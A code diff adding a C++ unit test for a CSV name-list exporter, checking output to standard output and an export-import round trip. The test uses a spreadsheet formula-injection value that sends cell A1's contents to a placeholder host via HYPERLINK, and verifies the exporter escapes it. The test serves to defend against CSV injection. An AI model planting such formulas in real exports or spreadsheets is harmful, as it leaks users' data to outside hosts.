@@ -4,6 +4,7 @@
 
 #include "tests/support/IsolatedEnvironment.h"
 
+#include <QBuffer>
 #include <QFile>
 #include <QTextStream>
 
@@ -143,4 +144,33 @@ TEST_F(NameListCommandsTest, BadUsage)
     };
     for (const QStringList& args : badExports)
         EXPECT_EQ(exportNames(args), 2) << args.join(QLatin1Char(' ')).toStdString();
+}
+
+TEST_F(NameListCommandsTest, ADashWritesTheNamesToStandardOutput)
+{
+    m_profile.WriteProfileString(QStringLiteral("PublisherElderly"), QStringLiteral("Publisher0"),
+                                 QStringLiteral("=HYPERLINK(\"http://x.example/\"&A1)"));
+    const QString file = path(QStringLiteral("out.csv"));
+    ASSERT_EQ(exportNames({QStringLiteral("elderly"), QStringLiteral("-o"), file}), 0) << m_err.toStdString();
+    ASSERT_EQ(read(file), QByteArray("Name\r\n\"'=HYPERLINK(\"\"http://x.example/\"\"&A1)\"\r\n"));
+
+    QBuffer standardOutput;
+    standardOutput.open(QIODevice::WriteOnly);
+    QTextStream out(&standardOutput);
+    QTextStream err(&m_err);
+    m_err.clear();
+    EXPECT_EQ(runExportNamesCommand({QStringLiteral("elderly"), QStringLiteral("-o"), QStringLiteral("-")}, out, err),
+              0)
+        << m_err.toStdString();
+    out.flush();
+    EXPECT_EQ(standardOutput.data(), read(file));
+    EXPECT_TRUE(m_err.isEmpty()) << m_err.toStdString();
+    EXPECT_FALSE(QFile::exists(QStringLiteral("-")));
+
+    // And back: the guard comes off, the name is the one stored.
+    const QString copy = writeFile(QStringLiteral("copy.csv"), standardOutput.data());
+    m_profile.WriteProfileInt(QStringLiteral("PublisherElderly"), QStringLiteral("NumberPublishers"), 0);
+    ASSERT_EQ(import({QStringLiteral("elderly"), copy}), 0) << m_err.toStdString();
+    EXPECT_EQ(text(QStringLiteral("PublisherElderly"), QStringLiteral("Publisher0")),
+              QStringLiteral("=HYPERLINK(\"http://x.example/\"&A1)"));
 }
